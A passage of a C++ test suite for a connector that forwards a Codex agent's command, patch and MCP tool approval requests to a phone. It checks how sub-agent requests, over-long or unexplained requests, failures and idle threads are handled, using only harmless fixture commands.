    };
    const JSONValue accept = JSONValue::parse(R"({"action":"accept","content":{},"_meta":null})");
    const JSONValue decline = JSONValue::parse(R"({"action":"decline","content":null,"_meta":null})");

    scripted->serverRequest(1, "mcpServer/elicitation/request", toolApproval("{}"));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the tool approval on the phone");
    EXPECT_EQ(task(id)->pendingRequest->kind, protocol::PendingRequest::Kind::permission);
    EXPECT_EQ(task(id)->pendingRequest->summary, "调用 MCP 服务器 stub 的工具 echo");
    EXPECT_EQ(task(id)->pendingRequest->detail, "服务器：stub\n工具：echo\n参数：{\"text\":\"hi\"}\nSays it back");
    EXPECT_FALSE(scripted->replyTo(1));
    (void)co_await connector->approve(id, shownKey(id), protocol::CommandApprove::Decision::allow);
    co_await eventually([&] { return scripted->replyTo(1).has_value(); }, "the allowed call");
    EXPECT_EQ(*scripted->replyTo(1)->lookup({"result"}), accept);
    EXPECT_FALSE(task(id)->pendingRequest);

    scripted->serverRequest(2, "mcpServer/elicitation/request", toolApproval("{}"));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the second tool approval");
    (void)co_await connector->approve(id, shownKey(id), protocol::CommandApprove::Decision::deny);
    co_await eventually([&] { return scripted->replyTo(2).has_value(); }, "the refused call");
    EXPECT_EQ(*scripted->replyTo(2)->lookup({"result"}), decline);

    // Arguments the phone cannot show whole are not put to it: the call is declined, and the
    // task says why.
    std::string hugeArguments = toolApproval("{}").jsonText();
    hugeArguments.replace(hugeArguments.find("\"hi\""), 4, "\"" + std::string(4100, 'x') + "\"");
    scripted->serverRequest(5, "mcpServer/elicitation/request", JSONValue::parse(hugeArguments));
    co_await eventually([&] { return scripted->replyTo(5).has_value(); }, "the declined call");
    EXPECT_EQ(*scripted->replyTo(5)->lookup({"result"}), decline);
    EXPECT_FALSE(task(id)->pendingRequest);
    EXPECT_TRUE(task(id)->lastMessage.value_or("").starts_with("Mobrel 拒绝了这次请求：服务器、工具和参数共 "))
        << task(id)->lastMessage.value_or("");

    // A question for form fields is not the phone's to answer.
    scripted->serverRequest(3, "mcpServer/elicitation/request", toolApproval(R"({"name":{"type":"string"}})"));
    co_await eventually([&] { return scripted->replyTo(3).has_value(); }, "the declined form");
    EXPECT_EQ(*scripted->replyTo(3)->lookup({"result"}), decline);

    // In an auto-approve project the call runs without a question.
    (void)store->setAutoApprove(true, project.string());
    scripted->serverRequest(4, "mcpServer/elicitation/request", toolApproval("{}"));
    co_await eventually([&] { return scripted->replyTo(4).has_value(); }, "the automatic answer");
    EXPECT_EQ(*scripted->replyTo(4)->lookup({"result"}), accept);
    EXPECT_FALSE(task(id)->pendingRequest);
  });
}

// Codex's sub-agents (its multi-agent tools) run in threads of their own, which no task holds:
// their requests are asked on the task of the thread that spawned them, with a line naming the
// sub-agent, and the answer goes to the sub-agent's request.
TEST_F(CodexConnectorTest, ASubAgentsRequestIsAskedOnItsParentsTask) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    scripted->handlers["thread/read"] = [](const JSONValue& params) {
      const std::string thread = *params["threadId"]->stringValue();
      if (thread == "child-1") {
        return JSONValue::object({{"thread", JSONValue::object({{"id", thread}, {"parentThreadId", "thr_1"}, {"agentNickname", "Gibbs"}})}});
      }
      if (thread == "grandchild") {
        return JSONValue::object({{"thread", JSONValue::object({{"id", thread}, {"parentThreadId", "child-1"}})}});
      }
      return JSONValue::object({{"thread", JSONValue::object({{"id", thread}, {"parentThreadId", nullptr}})}});
    };
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    turnStarted(thread, "turn_1");
    // The spawn, as the parent's item shows it.
    auto spawn = JSONValue::object({{"type", "collabAgentToolCall"}, {"id", "call_spawn"}, {"tool", "spawnAgent"},
                                    {"status", "completed"}, {"senderThreadId", thread},
                                    {"receiverThreadIds", JSONValue::array({"child-1"})}, {"agentsStates", JSONValue::object()}});
    scripted->notify("item/completed", JSONValue::object({{"threadId", thread}, {"turnId", "turn_1"}, {"item", spawn}}));
    // The sub-agent's own notifications change nothing of the task.
    scripted->notify("thread/status/changed", JSONValue::object({{"threadId", "child-1"}, {"status", JSONValue::object({{"type", "idle"}})}}));
    scripted->notify("item/agentMessage/delta", JSONValue::object({{"threadId", "child-1"}, {"itemId", "m"}, {"delta", "child text"}}));
    scripted->serverRequest(11, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", "child-1"}, {"turnId", "child-turn"}, {"command", "touch child.txt"}, {"cwd", "/p"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the sub-agent's request on the parent's task");
    auto pending = task(id)->pendingRequest;
    EXPECT_TRUE(pending);
    if (!pending) co_return;
    EXPECT_EQ(pending->summary, "执行命令：touch child.txt");
    EXPECT_EQ(pending->detail, "子 agent：Gibbs（child-1）\n工作目录：/p\n命令：touch child.txt");
    EXPECT_FALSE(task("codex:child-1"));
    EXPECT_NE(task(id)->lastMessage, std::optional<std::string>("child text"));
    (void)co_await connector->approve(id, pending->id, protocol::CommandApprove::Decision::allow);
    co_await eventually([&] { return scripted->replyTo(11).has_value(); }, "the answer to the sub-agent");
    EXPECT_EQ(*scripted->replyTo(11)->lookup({"result", "decision"}), JSONValue("accept"));
    EXPECT_EQ(task(id)->status, TaskStatus::running);
    EXPECT_FALSE(task(id)->pendingRequest);

    // A sub-agent of the sub-agent, never announced by an item: Codex's thread says whose it is.
    scripted->serverRequest(12, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", "grandchild"}, {"command", "true"}, {"cwd", "/p"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the second sub-agent's request");
    EXPECT_EQ(task(id)->pendingRequest->detail, "子 agent：grandchild\n工作目录：/p\n命令：true");
    // The parent asks meanwhile: its request waits behind the one shown.
    scripted->serverRequest(13, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"command", "ls"}, {"cwd", "/p"}}));
    co_await sync();
    EXPECT_EQ(CodexAppServer::requestIdOfKey(shownKey(id)), "#12");
    (void)co_await connector->approve(id, shownKey(id), protocol::CommandApprove::Decision::deny);
    co_await eventually([&] { return scripted->replyTo(12).has_value(); }, "the denial of the sub-agent");
    EXPECT_EQ(*scripted->replyTo(12)->lookup({"result", "decision"}), JSONValue("decline"));
    co_await eventually([&] { return CodexAppServer::requestIdOfKey(shownKey(id)) == "#13"; }, "the parent's request shown next");
    EXPECT_EQ(task(id)->pendingRequest->detail, "工作目录：/p\n命令：ls");
    EXPECT_EQ(task(id)->status, TaskStatus::waitingApproval);
    (void)co_await connector->approve(id, shownKey(id), protocol::CommandApprove::Decision::allow);
    co_await eventually([&] { return scripted->replyTo(13).has_value(); }, "the parent's answer");

    // A sub-agent's request outlives its parent's turn, and goes with its own.
    scripted->serverRequest(14, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", "child-1"}, {"turnId", "child-turn"}, {"command", "make"}, {"cwd", "/p"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the sub-agent asking again");
    turnCompleted(thread, "turn_1", "completed");
    co_await sync();
    EXPECT_EQ(task(id)->status, TaskStatus::waitingApproval);
    EXPECT_EQ(CodexAppServer::requestIdOfKey(shownKey(id)), "#14");
    EXPECT_TRUE(store->isLiveOwned(id));
    turnCompleted("child-1", "child-turn", "completed");
    co_await waitStatus(id, TaskStatus::completed, "the parent's end once the sub-agent's turn is over");
    EXPECT_FALSE(task(id)->pendingRequest);
    co_await eventually([&] { return !store->isLiveOwned(id); }, "the task let go");
  });
}

// A sub-agent's request is judged for length with the line that says who asks: a command
// that fits only without that line is declined, never asked cut, while the same command of
// the parent itself is asked whole.
TEST_F(CodexConnectorTest, ASubAgentsRequestThatFitsOnlyWithoutItsLineIsDeclined) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    scripted->handlers["thread/read"] = [](const JSONValue& params) {
      const std::string thread = *params["threadId"]->stringValue();
      if (thread == "child-1") {
        return JSONValue::object({{"thread", JSONValue::object({{"id", thread}, {"parentThreadId", "thr_1"}, {"agentNickname", "Gibbs"}})}});
      }
      return JSONValue::object({{"thread", JSONValue::object({{"id", thread}, {"parentThreadId", nullptr}})}});
    };
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    turnStarted(thread, "turn_1");
    const std::string head = "工作目录：/p\n命令：";
    const std::string command = "echo " + std::string(CodexConnector::maxDetailLength - protocol::unicode::characterCount(head) - 5, 'x');
    scripted->serverRequest(51, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", "child-1"}, {"command", command}, {"cwd", "/p"}}));
    co_await eventually([&] { return scripted->replyTo(51).has_value(); }, "the answer to the sub-agent");
    EXPECT_EQ(*scripted->replyTo(51)->lookup({"result", "decision"}), JSONValue("decline"));
    EXPECT_FALSE(task(id)->pendingRequest);
    const std::string lead = "子 agent：Gibbs（child-1）\n";
    const std::size_t total = protocol::unicode::characterCount(lead + head + command);
    co_await eventually([&] { return task(id)->lastMessage.value_or("").starts_with("Mobrel 拒绝了这次请求："); }, "the note");
    EXPECT_NE(task(id)->lastMessage->find("共 " + std::to_string(total) + " 字"), std::string::npos) << *task(id)->lastMessage;

    scripted->serverRequest(52, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"command", command}, {"cwd", "/p"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the parent's own request");
    EXPECT_EQ(task(id)->pendingRequest->detail, head + command);
  });
}

// A request of a thread that is neither a task nor a sub-agent of one is declined, and the task
// that runs says so: the phone is not left silent.
TEST_F(CodexConnectorTest, ARequestNoTaskCanShowIsDeclinedWithANote) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    turnStarted(thread, "turn_1");
    scripted->serverRequest(21, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", "stray\u202E"}, {"command", "true"}, {"cwd", "/p"}}));
    co_await eventually([&] { return scripted->replyTo(21).has_value(); }, "the decline");
    EXPECT_EQ(*scripted->replyTo(21)->lookup({"result", "decision"}), JSONValue("decline"));
    EXPECT_EQ(scripted->count("thread/read"), 1u);
    co_await eventually([&] { return task(id)->lastMessage.value_or("").starts_with("Mobrel 拒绝了这次请求："); }, "the note");
    EXPECT_EQ(task(id)->lastMessage,
              "Mobrel 拒绝了这次请求：Codex 线程 stray\\u{202E} 发来的请求不属于任何任务（也不是哪个任务的子 agent），没法在手机上问你");
    EXPECT_FALSE(task(id)->pendingRequest);
  });
}

// A request declined unasked says why on the task, and the agent's next message does not take
// the note away before the phone has been told: the turn's end shows it.
TEST_F(CodexConnectorTest, ADeclinedNoteOutlastsTheAgentsNextMessage) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    turnStarted(thread, "turn_1");
    scripted->serverRequest(31, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"cwd", "/p"}, {"reason", "trust me"}}));
    co_await eventually([&] { return scripted->replyTo(31).has_value(); }, "the decline");
    const std::string note = "Mobrel 拒绝了这次请求：Codex 没有说明要执行什么命令，没法让你看清再批准";
    co_await eventually([&] { return task(id)->lastMessage == std::optional(note); }, "the note");
    auto message = JSONValue::object({{"type", "agentMessage"}, {"id", "m1"}, {"text", "I could not run it."}});
    scripted->notify("item/completed", JSONValue::object({{"threadId", thread}, {"item", message}}));
    turnCompleted(thread, "turn_1", "completed");
    co_await waitStatus(id, TaskStatus::completed, "the end of the turn");
    EXPECT_EQ(task(id)->lastMessage, note);
    // The phone's next turn shows what the agent says in it.
    (void)co_await connector->followUp(id, "try again", {});
    turnStarted(thread, "turn_2");
    auto next = JSONValue::object({{"type", "agentMessage"}, {"id", "m2"}, {"text", "Done now."}});
    scripted->notify("item/completed", JSONValue::object({{"threadId", thread}, {"item", next}}));
    co_await eventually([&] { return task(id)->lastMessage == std::optional<std::string>("Done now."); }, "the next turn's message");
  });
}

// A turn that fails after a decline shows the failure's own text with the note, on the task
// and in the one failure notice: the note never hides what went wrong after it, and the
// thread's failure, which Codex reports before the turn's end that carries the error, does
// not send the notice without it.
TEST_F(CodexConnectorTest, ATurnThatFailsAfterADeclineShowsItsErrorWithTheNote) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    auto stream = store->events();
    turnStarted(thread, "turn_1");
    scripted->serverRequest(61, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"cwd", "/p"}, {"reason", "trust me"}}));
    co_await eventually([&] { return scripted->replyTo(61).has_value(); }, "the decline");
    const std::string note = "Mobrel 拒绝了这次请求：Codex 没有说明要执行什么命令，没法让你看清再批准";
    co_await eventually([&] { return task(id)->lastMessage == std::optional(note); }, "the note");
    // As Codex tells it: the thread fails first, then the turn's end brings the error.
    const std::string error = "You've hit your usage limit. Upgrade to Pro or try again in 1 hour.";
    scripted->notify("thread/status/changed",
                     JSONValue::object({{"threadId", thread}, {"status", JSONValue::object({{"type", "systemError"}})}}));
    turnCompleted(thread, "turn_1", "failed", JSONValue::object({{"message", error}, {"codexErrorInfo", "usageLimitExceeded"}}));
    co_await waitStatus(id, TaskStatus::failed, "the failed turn");
    EXPECT_EQ(task(id)->lastMessage, error + "\n" + note);
    std::vector<std::string> noticeBodies;
    co_await eventually([&] {
      while (auto event = stream->tryNext()) {
        if (event->kind == protocol::Event::Kind::notify && event->notify->category == protocol::Notify::Category::taskFailed) {
          noticeBodies.push_back(event->notify->body);
        }
      }
      return !noticeBodies.empty();
    }, "the failure notice");
    co_await sync();
    while (auto event = stream->tryNext()) {
      if (event->kind == protocol::Event::Kind::notify) noticeBodies.push_back(event->notify->body);
    }
    EXPECT_EQ(noticeBodies, std::vector<std::string>{error + "\n" + note});
  });
}

// A patch whose item does not fit a line (deleting a file past the line limit: Codex's item
// holds the whole file as its diff) is dropped unread; its approval then names no file and is
// declined, and the task keeps saying why past the agent's next message.
TEST_F(CodexConnectorTest, APatchWhoseItemWasTooLongIsDeclinedAndTheTaskKeepsSayingWhy) {
  maxLineBytes = 64 * 1024;
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    turnStarted(thread, "turn_1");
    auto change = JSONValue::object({{"path", (project / "big.bin").string()},
                                     {"kind", JSONValue::object({{"type", "delete"}, {"move_path", nullptr}})},
                                     {"diff", std::string(100 * 1024, 'x')}});
    auto item = JSONValue::object({{"type", "fileChange"}, {"id", "patch_1"}, {"status", "inProgress"},
                                   {"changes", JSONValue::array({change})}});
    // Codex writes it as its pipe takes it: a line longer than the limit before its end.
    const std::string line =
        JSONValue::object({{"method", "item/started"},
                           {"params", JSONValue::object({{"threadId", thread}, {"turnId", "turn_1"}, {"item", item}})}})
            .jsonText() + "\n";
    for (std::size_t at = 0; at < line.size(); at += 16 * 1024) scripted->current()->sendRaw(line.substr(at, 16 * 1024));
    scripted->serverRequest(41, "item/fileChange/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"turnId", "turn_1"}, {"itemId", "patch_1"}}));
    co_await eventually([&] { return scripted->replyTo(41).has_value(); }, "the decline");
    EXPECT_EQ(*scripted->replyTo(41)->lookup({"result", "decision"}), JSONValue("decline"));
    const std::string note = "Mobrel 拒绝了这次请求：Codex 没有说明要改哪些文件，没法让你看清再批准";
    co_await eventually([&] { return task(id)->lastMessage == std::optional(note); }, "the note");
    auto message = JSONValue::object({{"type", "agentMessage"}, {"id", "m1"}, {"text", "The patch was rejected."}});
    scripted->notify("item/completed", JSONValue::object({{"threadId", thread}, {"item", message}}));
    turnCompleted(thread, "turn_1", "completed");
    co_await waitStatus(id, TaskStatus::completed, "the end of the turn");
    EXPECT_EQ(task(id)->lastMessage, note);
    EXPECT_FALSE(task(id)->pendingRequest);
  });
}

TEST_F(CodexConnectorTest, RequestsTheConnectorDoesNotServeAreDeclined) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    scripted->serverRequest(1, "mcpServer/elicitation/request", JSONValue::object({{"threadId", "x"}}));
    scripted->serverRequest(2, "account/chatgptAuthTokens/refresh", JSONValue::object());
    scripted->serverRequest(3, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", "nobody"}}));
    co_await eventually([&] { return scripted->replyTo(3).has_value(); }, "the replies");
    EXPECT_EQ(*scripted->replyTo(1)->lookup({"result"}), JSONValue::parse(R"({"action":"decline","content":null,"_meta":null})"));
    EXPECT_EQ(*scripted->replyTo(2)->lookup({"error"}),
              JSONValue::parse(R"({"code":-32601,"message":"Mobrel 不实现 account/chatgptAuthTokens/refresh"})"));
    EXPECT_EQ(*scripted->replyTo(3)->lookup({"result"}), JSONValue::parse(R"({"decision":"decline"})"));
  });
}

TEST_F(CodexConnectorTest, AnExitUnloadsAndReleasesEveryThread) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    scripted->serverRequest(1, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", thread}, {"command", "true"}}));
    scripted->notify("item/agentMessage/delta", JSONValue::object({{"threadId", thread}, {"itemId", "m"}, {"delta", "x"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the request");
    EXPECT_TRUE(co_await connector->isLoaded(thread));
    statuses.clear();
    scripted->current()->end({1, std::string("  it   broke\n badly ")});
    co_await eventually([&] { return !statuses.empty(); }, "the exit status");
    auto status = co_await connector->status();
    EXPECT_EQ(status.text(), "app-server：已退出，3 秒后重启（it broke badly）");
    EXPECT_EQ(status.liveTaskCount, 0);
    auto live = co_await connector->liveThread(thread);
    EXPECT_FALSE(live->owned);
    EXPECT_FALSE(live->pendingRequest);
    EXPECT_FALSE(live->loadedGeneration);
    EXPECT_EQ(co_await connector->messageBufferCount(), 0u);
    // The turn died with its process: it ends failed, and the store's claim stays so that
    // Codex's own history (which keeps the dead turn in progress) cannot show it running.
    EXPECT_TRUE(store->isLiveOwned(id));
    EXPECT_EQ(task(id)->status, TaskStatus::failed);
    EXPECT_EQ(task(id)->lastMessage, "Codex 进程在这一轮中途退出了（it broke badly），这一轮没有完成");
    EXPECT_FALSE(task(id)->pendingRequest);

    clock->advance(3s);
    co_await eventually([&] { return statuses.back().phase == CodexConnector::Status::Phase::ready(); }, "the restart");
    EXPECT_EQ(statuses.back().generation, 2);
    (void)co_await connector->followUp(id, "continue", {});
    EXPECT_EQ(scripted->paramsOf("thread/resume").at(0), JSONValue::object({{"threadId", thread}}));
    EXPECT_TRUE(co_await connector->isLoaded(thread));
    EXPECT_EQ(task(id)->projectPath, "/resumed");
    // Loaded now: the next follow-up goes straight to a turn.
    (void)co_await connector->followUp(id, "more", {});
    EXPECT_EQ(scripted->count("thread/resume"), 1u);
  });
}

TEST_F(CodexConnectorTest, TheSharedDesktopServerAdoptsItsThreads) {
  run([&]() -> Awaitable<void> {
    co_await startReady(true);
    scripted->handlers["thread/read"] = [](const JSONValue& params) {
      if (*params["threadId"] == JSONValue("desk_child")) {
        return JSONValue::object({{"thread", JSONValue::object({{"id", "desk_child"},
                                                                {"cwd", "/desk/proj"},
                                                                {"parentThreadId", "desk_1"},
                                                                {"agentNickname", "Noether"}})}});
      }
      return JSONValue::object({{"thread", JSONValue::object({{"id", *params["threadId"]},
                                                              {"cwd", "/desk/proj"},
                                                              {"preview", "  fix   the\nbug  "},
                                                              {"model", "gpt-5"}})}});
    };
    turnStarted("desk_1", "dt1");
    co_await eventually([&] { return task("codex:desk_1").has_value(); }, "the adopted thread");
    auto record = *task("codex:desk_1");
    EXPECT_EQ(record.title, "fix the bug");
    EXPECT_EQ(record.projectPath, "/desk/proj");
    EXPECT_EQ(record.origin, protocol::TaskOrigin::desktop);
    EXPECT_EQ(record.model, "gpt-5");
    auto read = scripted->paramsOf("thread/read");
    EXPECT_FALSE(read.empty());
    if (read.empty()) co_return;
    EXPECT_EQ(read[0], JSONValue::object({{"threadId", "desk_1"}, {"includeTurns", false}}));
    EXPECT_TRUE(co_await connector->isLoaded("desk_1"));
    // thread/started adopts from the notification's own thread object.
    const auto readsBefore = scripted->count("thread/read");
    scripted->notify("thread/started",
                     JSONValue::parse(R"({"thread":{"id":"desk_2","cwd":"/desk/two","preview":"hello"}})"));
    co_await eventually([&] { return task("codex:desk_2").has_value(); }, "the started thread");
    EXPECT_EQ(task("codex:desk_2")->title, "hello");
    EXPECT_EQ(scripted->count("thread/read"), readsBefore);
    // A follow-up on the running desktop turn is a steer.
    (void)co_await connector->followUp("codex:desk_1", "also this", {});
    auto steer = scripted->paramsOf("turn/steer");
    EXPECT_EQ(steer.size(), 1u);
    if (steer.empty()) co_return;
    EXPECT_EQ(*steer[0]["expectedTurnId"], JSONValue("dt1"));
    EXPECT_EQ(scripted->count("thread/resume"), 0u);
    // Requests of unknown kinds are left to the desktop app.
    scripted->serverRequest(8, "something/new", JSONValue::object({{"threadId", "desk_1"}}));
    scripted->notify("turn/started", JSONValue::object({{"threadId", "desk_2"}, {"turn", JSONValue::object({{"id", "z"}})}}));
    co_await eventually([&] { return store->isLiveOwned("codex:desk_2"); }, "");
    EXPECT_FALSE(scripted->replyTo(8));
    // A sub-agent of a desktop thread is no task of its own: its request asks on its parent's.
    turnStarted("desk_child", "ct1");
    scripted->serverRequest(9, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", "desk_child"}, {"command", "ls"}, {"cwd", "/desk/proj"}}));
    co_await waitStatus("codex:desk_1", TaskStatus::waitingApproval, "the sub-agent's request on the desktop thread");
    EXPECT_EQ(task("codex:desk_1")->pendingRequest->detail, "子 agent：Noether（desk_child）\n工作目录：/desk/proj\n命令：ls");
    EXPECT_FALSE(task("codex:desk_child"));
  });
}

TEST_F(CodexConnectorTest, TheTableKeepsItsOwnedThreadsWhenBounded) {
  run([&]() -> Awaitable<void> {
    co_await startReady(true);
    scripted->handlers["thread/read"] = [](const JSONValue&) { return JSONValue::object(); };
    // The first thread is owned (its turn runs); 256 more are adopted and left unowned.
    turnStarted("t0", "turn");
    for (int i = 1; i <= 256; ++i) {
      scripted->notify("thread/status/changed",
                       JSONValue::object({{"threadId", "t" + std::to_string(i)}, {"status", JSONValue::object({{"type", "idle"}})}}));
    }
    co_await eventually([&] { return task("codex:t256").has_value(); }, "the last thread");
    auto order = co_await connector->order();
    EXPECT_EQ(order.size(), 256u);
    EXPECT_EQ(order.front(), "t0");
    EXPECT_EQ(order[1], "t2");  // t1, the oldest unowned, made room
  });
}

TEST_F(CodexConnectorTest, StatusChangesAreReportedOnceAndStopReleasesEverything) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    co_await connector->start();  // already running: nothing new
    const std::string thread = co_await startedThread();
    EXPECT_FALSE(co_await connector->beginDesktopHandoff());
    for (std::size_t i = 1; i < statuses.size(); ++i) EXPECT_NE(statuses[i], statuses[i - 1]);
    co_await connector->stop();
    EXPECT_EQ(statuses.back().text(), "app-server：未运行");
    EXPECT_FALSE(store->isLiveOwned("codex:" + thread));
    EXPECT_TRUE((co_await connector->order()).empty());
    EXPECT_EQ(scripted->processes.size(), 1u);
    co_await connector->start();
    co_await eventually([&] { return statuses.back().phase == CodexConnector::Status::Phase::ready(); }, "the second start");
    EXPECT_EQ(scripted->processes.size(), 2u);
  });
}

// Every task's thread carries its own `mobrel` MCP server in the app-server; an idle thread
// left loaded would keep that process for as long as the app-server runs.
TEST_F(CodexConnectorTest, AnIdleThreadIsUnloadedAfterTheDelayAndResumedByTheNextFollowUp) {
  tools = kit::AgentToolsConfiguration{.cliPath = "/bin/sh", .toolsURL = "http://127.0.0.1:9"};
  run([&]() -> Awaitable<void> {
    const std::string thread = co_await threadWithACompletedTurn();
    const std::string id = "codex:" + thread;
    co_await eventually([&]() { return !store->isLiveOwned(id); }, "the task let go");
    const auto before = *task(id);
    co_await pendingUnloads(1, "the unload timer");
    co_await clock->waitForSleepers(1);
    clock->advance(CodexConnector::idleUnloadDelay - 1s);
    co_await sync();
    EXPECT_EQ(scripted->count("thread/unsubscribe"), 0u) << "unloaded before the delay";
    EXPECT_TRUE(co_await connector->isLoaded(thread));
    clock->advance(1s);
    co_await eventually([&] { return scripted->count("thread/unsubscribe") == 1; }, "the unload");
    EXPECT_EQ(scripted->paramsOf("thread/unsubscribe").at(0), JSONValue::object({{"threadId", thread}}));
    co_await pendingUnloads(0, "the unload answered");
    EXPECT_FALSE(co_await connector->isLoaded(thread));
    EXPECT_EQ(*task(id), before) << "the phone sees nothing of an unload";

    // The next follow-up brings the thread back, with its tools, before its turn.
    (void)co_await connector->followUp(id, "again", {});
    const auto resumes = scripted->paramsOf("thread/resume");
    EXPECT_EQ(resumes.size(), 1u);
    if (resumes.empty()) co_return;
    EXPECT_EQ(*resumes[0]["threadId"], JSONValue(thread));
    const JSONValue* config = resumes[0]["config"];
    EXPECT_TRUE(config != nullptr && (*config)["mcp_servers.mobrel.command"] != nullptr);
    EXPECT_EQ(scripted->count("turn/start"), 2u);
    EXPECT_TRUE(co_await connector->isLoaded(thread));
    EXPECT_EQ(task(id)->status, TaskStatus::running);

    // A follow-up within the delay finds it loaded and cancels the unload.
    turnStarted(thread, "turn_2");
    turnCompleted(thread, "turn_2", "completed");
    co_await waitStatus(id, TaskStatus::completed, "the second completion");
    co_await pendingUnloads(1, "the second unload timer");
    co_await clock->waitForSleepers(1);
    clock->advance(CodexConnector::idleUnloadDelay / 2);
    (void)co_await connector->followUp(id, "and more", {});
    EXPECT_EQ(co_await connector->pendingUnloadCount(), 0u);
    clock->advance(CodexConnector::idleUnloadDelay);
    co_await sync();
    EXPECT_EQ(scripted->count("thread/unsubscribe"), 1u);
    EXPECT_EQ(scripted->count("thread/resume"), 1u);
  });
}

// Unloaded is only a thread that waits for nothing, of the connector's own app-server.
TEST_F(CodexConnectorTest, OnlyIdleThreadsOfTheOwnServerAreUnloaded) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    // Waiting on the phone: its turn is not over.
    const std::string waiting = co_await startedThread("waits");
    turnStarted(waiting, "turn_w");
    scripted->serverRequest(1, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", waiting}, {"turnId", "turn_w"}, {"command", "true"}}));
    co_await waitStatus("codex:" + waiting, TaskStatus::waitingApproval, "the approval request");
    // A first turn that failed to start leaves a loaded thread with nothing to do.
    scripted->failing["turn/start"] = "no turn";
    (void)co_await failureText(connector->startTask(project.string(), "fails", {}));
    scripted->failing.clear();
    const auto order = co_await connector->order();
    EXPECT_EQ(order.size(), 2u);
    if (order.size() != 2) co_return;
    const std::string failed = order[1];
    co_await pendingUnloads(1, "the failed thread's unload timer");
    co_await clock->waitForSleepers(1);
    clock->advance(CodexConnector::idleUnloadDelay * 3);
    co_await eventually([&] { return scripted->count("thread/unsubscribe") == 1; }, "the unload");
    co_await sync();
    EXPECT_EQ(scripted->paramsOf("thread/unsubscribe"), std::vector<JSONValue>{JSONValue::object({{"threadId", failed}})});
    EXPECT_TRUE(co_await connector->isLoaded(waiting));
  });
  run([&]() -> Awaitable<void> { co_await connector->stop(); });
  connector.reset();

  // The desktop app's app-server keeps its threads as it likes.
  run([&]() -> Awaitable<void> {
    co_await startReady(true);
    scripted->handlers["thread/read"] = [](const JSONValue&) { return JSONValue::object({{"cwd", "/desk"}}); };
    turnStarted("desk_1", "dt1");
    turnCompleted("desk_1", "dt1", "completed");
    co_await waitStatus("codex:desk_1", TaskStatus::completed, "the desktop turn");
    // Events are applied in order: once a later one shows, the turn's end has been handled.
    scripted->notify("thread/status/changed",
                     JSONValue::object({{"threadId", "desk_2"}, {"status", JSONValue::object({{"type", "idle"}})}}));
    co_await eventually([&] { return task("codex:desk_2").has_value(); }, "the later event");
    EXPECT_EQ(co_await connector->pendingUnloadCount(), 0u);
    clock->advance(CodexConnector::idleUnloadDelay * 3);
    EXPECT_EQ(co_await connector->pendingUnloadCount(), 0u);
    EXPECT_EQ(scripted->count("thread/unsubscribe"), 1u) << "only the one of the first server";
  });
}

// The resume of a follow-up must not overtake an unload that is on its way: the app-server
// would then close the thread under the new turn.
TEST_F(CodexConnectorTest, AFollowUpDuringAnUnloadResumesOnlyOnceItIsAnswered) {
  run([&]() -> Awaitable<void> {
    const std::string thread = co_await threadWithACompletedTurn();
    const std::string id = "codex:" + thread;
    scripted->held.insert("thread/unsubscribe");
    co_await pendingUnloads(1, "the unload timer");
    co_await clock->waitForSleepers(1);
    clock->advance(CodexConnector::idleUnloadDelay);
    co_await eventually([&] { return scripted->count("thread/unsubscribe") == 1; }, "the unload");
    auto followUp = kit::spawnTask(io.get_executor(), [&]() -> Awaitable<void> {
      (void)co_await connector->followUp(id, "again", {});
    });
    co_await sync();
    co_await sync();
    EXPECT_EQ(scripted->count("thread/resume"), 0u) << "resumed while the unload was unanswered";
    EXPECT_FALSE(followUp.done());
    JSONValue heldId;
    {
      std::lock_guard lock(scripted->mutex);
      heldId = scripted->heldIds["thread/unsubscribe"].at(0);
    }
    scripted->current()->send(
        JSONValue::object({{"id", heldId}, {"result", JSONValue::object({{"status", "unsubscribed"}})}}).jsonText());
    co_await followUp.wait();
    EXPECT_EQ(scripted->count("thread/resume"), 1u);
    EXPECT_EQ(scripted->count("turn/start"), 2u);
    EXPECT_TRUE(co_await connector->isLoaded(thread));
  });
}

// A follow-up or an answer that the app-server refuses leaves the thread as free as it was:
// not the store's live task, not counted, the hand-off and the idle unload possible again.
TEST_F(CodexConnectorTest, ARefusedFollowUpOrAnswerGivesTheThreadBack) {
  run([&]() -> Awaitable<void> {
    const std::string thread = co_await threadWithACompletedTurn();
    const std::string id = "codex:" + thread;
    co_await eventually([&]() { return !store->isLiveOwned(id); }, "the task let go");
    co_await pendingUnloads(1, "the unload timer");
